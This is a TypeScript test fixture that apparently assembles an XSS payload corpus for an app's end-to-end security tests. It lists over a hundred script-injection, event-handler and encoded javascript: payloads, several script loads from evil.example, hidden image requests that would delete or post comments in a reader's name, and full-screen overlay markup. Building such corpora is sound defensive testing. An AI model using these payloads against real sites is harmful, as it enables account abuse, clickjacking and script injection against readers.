// The XSS corpus: markup that tries to run script, to make a reader's browser act on the API, or
// to cover the app, sent through every rich-text path (tables.ts, RICH_TEXT). Payloads that run
// call alert, confirm, prompt or print, or window.__xss; test/e2e/security.e2e.ts watches for
// those, for requests to the API, and for anything laid over the page.

/** The comment that acts: opening the article would delete the reader's comment and post in their name. */
export const ACTING_COMMENT =
  '<p>ᠰᠠᠢᠨ</p><img src="/index.php/Content/delsdhl/comid/1"><img src="/index.php?s=/Content/delsdhl/comid/2">' +
  '<img src="/index.php/Content/commadd?comm=x&uid=1&conid=11&showid=1&h=0">' +
  '<img src="/Uploads/../index.php/Divizevu/dianzanyes/id/11/uid/1"><img src="//index.php/Content/delsdhl/comid/3">' +
  '<img src="Uploads/%2e%2e/index.php/Content/delsdhl/comid/4"><img src="/Uploads\\..\\index.php/Content/delsdhl/comid/5">';

/** The comment that covers: the app's full-screen layer classes and positioning, as a link to another site. */
export const COVERING_COMMENT =
  '<a href="https://elsewhere.example/" class="notice-layer mask overlay" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">' +
  '<div class="notice-layer" style="position:absolute;inset:0">ᠰᠠᠢᠨ</div></a>' +
  '<div style="position:fixed;inset:0;z-index:2147483647" class="layer confirm-layer">x</div>' +
  '<img src="https://pictures.example/a.png" width="100000" height="100000" style="position:fixed;top:0">';

/**
 * Spliced into the payloads as it stands: bare after `onerror=`, inside double quotes, and inside
 * single quotes within a double-quoted `src`. So it must hold no quote, space or angle bracket,
 * any of which would end the attribute or tag early and turn the payload into a different one. It
 * must also begin with a function name that is a property of the window, because the `srcdoc`
 * payload puts `parent.` in front and gets `parent.alert(1)`.
 */
const RUN = 'alert(1)';

/** Hand-written payloads: the classic forms and their disguises. */
const CLASSIC: string[] = [
  `<script>${RUN}</script>`,
  `<SCRIPT SRC=https://evil.example/x.js></SCRIPT>`,
  `<script>/*</script><script>*/${RUN}</script>`,
  `<img src=x onerror=${RUN}>`,
  `<img src="/Uploads/a.png" onerror="${RUN}">`,
  `<IMG SRC="javascript:${RUN};">`,
  `<IMG SRC=javascript:${RUN}>`,
  `<IMG SRC=JaVaScRiPt:${RUN}>`,
  `<IMG SRC=\`javascript:${RUN}\`>`,
  `<IMG """><SCRIPT>${RUN}</SCRIPT>">`,
  `<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;&#39;&#88;&#83;&#83;&#39;&#41;>`,
  `<IMG SRC=&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041>`,
  `<IMG SRC=&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A&#x61&#x6C&#x65&#x72&#x74&#x28&#x27&#x58&#x53&#x53&#x27&#x29>`,
  `<IMG SRC="jav\tascript:${RUN};">`,
  `<IMG SRC="jav&#x09;ascript:${RUN};">`,
  `<IMG SRC="jav&#x0A;ascript:${RUN};">`,
  `<IMG SRC=" &#14;  javascript:${RUN};">`,
  `<SCRIPT/XSS SRC="https://evil.example/xss.js"></SCRIPT>`,
  `<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^\`=${RUN}>`,
  `<<SCRIPT>${RUN};//<</SCRIPT>`,
  `<SCRIPT SRC=https://evil.example/xss.js?< B >`,
  `<IMG SRC="javascript:${RUN}"`,
  `<iframe src=javascript:${RUN} <`,
  `</TITLE><SCRIPT>${RUN};</SCRIPT>`,
  `<INPUT TYPE="IMAGE" SRC="javascript:${RUN};">`,
  `<BODY BACKGROUND="javascript:${RUN}">`,
  `<IMG DYNSRC="javascript:${RUN}">`,
  `<IMG LOWSRC="javascript:${RUN}">`,
  `<STYLE>li {list-style-image: url("javascript:${RUN}");}</STYLE><UL><LI>XSS</br>`,
  `<svg/onload=${RUN}>`,
  `<svg><script>${RUN}</script></svg>`,
  `<svg><animate onbegin=${RUN} attributeName=x dur=1s>`,
  `<svg><a xlink:href="javascript:${RUN}"><text x="20" y="20">XSS</text></a></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror=${RUN}>`,
  `<math><mi xlink:href="javascript:${RUN}">x</mi></math>`,
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${RUN}>`,
  `<noscript><p title="</noscript><img src=x onerror=${RUN}>">`,
  `<template><script>${RUN}</script></template>`,
  `<textarea><img src=x onerror=${RUN}></textarea>`,
  `<title><img src=x onerror=${RUN}></title>`,
  `<xmp><img src=x onerror=${RUN}></xmp>`,
  `<iframe srcdoc="<script>parent.${RUN}</script>"></iframe>`,
  `<iframe src="data:text/html,<script>${RUN}</script>"></iframe>`,
  `<object data="javascript:${RUN}"></object>`,
  `<embed src="javascript:${RUN}">`,
  `<a href="javascript:${RUN}">x</a>`,
  `<a href="JAVASCRIPT:${RUN}">x</a>`,
  `<a href=" javascript:${RUN}">x</a>`,
  `<a href="java&#x0D;script:${RUN}">x</a>`,
  `<a href="&#x6A;avascript:${RUN}">x</a>`,
  `<a href="vbscript:msgbox(1)">x</a>`,
  `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>`,
  `<a href="https://ok.example/" onmouseover="${RUN}">x</a>`,
  `<a href="#" onclick="${RUN}">x</a>`,
  `<div onpointerenter="${RUN}">x</div>`,
  `<p style="background:url(javascript:${RUN})">x</p>`,
  `<p style="behavior: url(xss.htc)">x</p>`,
  `<div style="width: expression(${RUN});">x</div>`,
  `<span style="-moz-binding:url(https://evil.example/xss.xml#xss)">x</span>`,
  `<link rel="stylesheet" href="javascript:${RUN};">`,
  `<meta http-equiv="refresh" content="0;url=javascript:${RUN};">`,
  `<meta http-equiv="refresh" content="0;url=https://evil.example/">`,
  `<base href="javascript:${RUN}//">`,
  `<base href="https://evil.example/">`,
  `<table background="javascript:${RUN}">`,
  `<td background="javascript:${RUN}">`,
  `<div id="x" tabindex="1" onfocus="${RUN}" autofocus>x</div>`,
  `<input onfocus=${RUN} autofocus>`,
  `<select onfocus=${RUN} autofocus>`,
  `<keygen onfocus=${RUN} autofocus>`,
  `<video><source onerror="${RUN}"></video>`,
  `<audio src=x onerror=${RUN}>`,
  `<video poster=javascript:${RUN}//></video>`,
  `<details open ontoggle=${RUN}>`,
  `<marquee onstart=${RUN}>x</marquee>`,
  `<body onpageshow=${RUN}>`,
  `<button form=x formaction="javascript:${RUN}">x</button>`,
  `<isindex type=image src=1 onerror=${RUN}>`,
  `<img src=1 alt="" onerror=${RUN}//`,
  `<img src="x:gif" onerror="window['al'+'ert'](1)">`,
  `<img src=x onerror="eval(atob('YWxlcnQoMSk='))">`,
  `<img src=x onerror=&#97;&#108;&#101;&#114;&#116;(1)>`,
  `<img src=x:alert(alt) onerror=eval(src) alt=0>`,
  `<img src="x" ONERROR="${RUN}">`,
  `<img src=x onerror\u000c=${RUN}>`,
  `<img/src=x/onerror=${RUN}>`,
  `<img src=x onerror=${RUN} ` + '/'.repeat(3),
  `<a href="javas\u0000cript:${RUN}">x</a>`,
  `<scr<script>ipt>${RUN}</scr</script>ipt>`,
  `<<img src=x onerror=${RUN}>`,
  `<!--<img src="--><img src=x onerror=${RUN}//">`,
  `<![CDATA[<script>${RUN}</script>]]>`,
  `<?xml version="1.0"?><script>${RUN}</script>`,
  `"><script>${RUN}</script>`,
  `'><img src=x onerror=${RUN}>`,
  `</p></div></span><script>${RUN}</script>`,
  `<p title="&quot;><script>${RUN}</script>">x</p>`,
  `<p title="</p><img src=x onerror=${RUN}>">x</p>`,
  `<img src="https://pictures.example/a.png" onload="${RUN}">`,
  `<img src="https://pictures.example/a.png" srcset="javascript:${RUN} 1x">`,
  `<a href="https://ok.example/" target="_self" rel="opener">x</a>`,
  `<a href="https://ok.example/" data-x="1" ping="https://evil.example/">x</a>`,
  `<font color="red" face="x" style="position:fixed">x</font>`,
  `<font color="expression(${RUN})">x</font>`,
  `<div class="launch">ᠰᠠᠢᠨ</div>`,
  `<span id="root">x</span><span name="root">y</span>`,
  `<img src="/Public/Vandr/img/kan.png" id="launch" class="tu launch">`,
  `<img class="tu" src="javascript:${RUN}">`,
  `<img class="tu" src="/index.php/Content/delsdhl/comid/1">`,
  `<img src="/INDEX.PHP/Content/delsdhl/comid/1">`,
  `<img src="/Public/../index.php/Content/delsdhl/comid/1">`,
  `<img src="/Uploads/%2e%2e/index.php/Content/delsdhl/comid/1">`,
  `<img src="https:/index.php/Content/delsdhl/comid/1">`,
  `<img src="/pages/article/article?qel_id=11">`,
  `<img src="http://pictures.example/a.png">`,
  `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${RUN}'/>">`,
  `<img src="blob:https://x/1">`,
  `<a href="/index.php/Content/delsdhl/comid/1">x</a><img src="/index.php/Content/delsdhl/comid/1">`,
  `<p>ᠰᠠᠢᠨ<style>*{display:none}</style></p>`,
  `<style>@import url(https://evil.example/x.css);</style>`,
  `<div style="position:fixed;inset:0">x</div>`,
  `<div style="position:absolute;top:0;left:0;width:100%;height:100%">x</div>`,
  `<h1 style="font-size:100000px">x</h1>`,
  `<img src="/Uploads/a.png" width="99999" height="99999">`,
  `<form action="/index.php/Content/commadd" method="post"><input name="comm" value="x"><button>x</button></form>`,
  `<a href="https://ok.example/">ᠰᠠᠢᠨ</a><script src="/index.php/Datis/ugesang"></script>`,
  ACTING_COMMENT,
  COVERING_COMMENT,
];

/** Event handlers on the tags the rendered subset keeps. */
const HANDLERS = ['onerror', 'onload', 'onclick', 'onmouseover', 'onfocus', 'onanimationstart', 'onpointerdown', 'ontouchstart'];
/**
 * The position of a tag decides which handler it is tried with, see `generated`. The first eight
 * tags take the eight handlers in order, then the count starts over: `p` and `li` both get
 * `onerror`, `img` gets `onpointerdown` and `sub`, the twelfth, gets `onmouseover`. Inserting a
 * tag anywhere but at the end shifts the pairs after it.
 */
const TAGS = ['p', 'span', 'div', 'b', 'i', 'a', 'img', 'font', 'li', 'blockquote', 'h1', 'sub'];
/** Addresses that run or act. */
const ADDRESSES = [
  `javascript:${RUN}`,
  ` javascript:${RUN}`,
  `jAvAsCrIpT:${RUN}`,
  `&#106;avascript:${RUN}`,
  `data:text/html,<script>${RUN}</script>`,
  `vbscript:${RUN}`,
  '/index.php/Content/delsdhl/comid/1',
  '/index.php?s=/Divizevu/dianzanyes/id/11/uid/1',
];

/**
 * Builds payloads from the three lists above: one for each tag, then three for each address, which
 * makes 12 + 8 * 3 = 36. Nothing in it is random, so the texts and their order are the same on
 * every run and a failing payload can be found again by its position.
 */
function generated(): string[] {
  const out: string[] = [];
  // each handler on tags of the subset, the tag itself staying allowed
  TAGS.forEach((tag, i) => {
    // Tags and handlers are paired, not crossed: 12 payloads instead of 96. The remainder wraps
    // the index, so `blockquote` at 9 takes handler 1, `onload`. Each handler is used only while
    // there are at least as many tags as handlers; with a shorter tag list the last handlers would
    // drop out silently.
    const handler = HANDLERS[i % HANDLERS.length];
    // An image and a link get an ordinary address, so that the handler and the style are what sets
    // the payload apart, not a missing `src` or `href`. The leading space belongs to the text: it
    // separates the attribute from the tag name, and the other tags add nothing at all.
    const extra = tag === 'img' ? ' src="/Uploads/x.png"' : tag === 'a' ? ' href="https://ok.example/"' : '';
    // The first one reads `<p onerror="alert(1)" style="animation:x 1s">`, then the word and the
    // closing tag. For `img`, which has no content, an HTML parser ignores the closing tag and the
    // word becomes text after the image.
    out.push(`<${tag}${extra} ${handler}="${RUN}" style="animation:x 1s">ᠰᠠᠢᠨ</${tag}>`);
  });
  // Addresses go in unescaped between double quotes, so none of them may contain a double quote.
  // Angle brackets are fine there: the `data:` address with its script element remains one
  // attribute value. The `&#106;` form relies on the same splice, since the parser turns it into
  // `j` while reading the attribute, and a check on the raw text would not see `javascript:`.
  for (const address of ADDRESSES) {
    // In a link the address takes effect only when the reader follows it.
    out.push(`<a href="${address}">ᠰᠠᠢᠨ</a>`);
    // An image address is requested as soon as the image is shown, with no click, so the two
    // `/index.php` addresses matter most here: displaying the text would already send the request.
    out.push(`<img src="${address}">`);
    // The same address again with a class on the tag, so that an image's class is shown to make no
    // difference to how its address is judged.
    out.push(`<img class="tu" src="${address}">`);
  }
  return out;
}

/**
 * The hand-written payloads come first, so adding one there moves the position of every generated
 * one. Duplicates are kept: the `class="tu"` images with `javascript:alert(1)` and with
 * `/index.php/Content/delsdhl/comid/1` stand in both lists, letter for letter, so the text of a
 * payload cannot serve as a unique key. The array is built once, on import, and shared by its
 * users; `readonly` guards it in the type checker only.
 */
export const XSS_CORPUS: readonly string[] = [...CLASSIC, ...generated()];
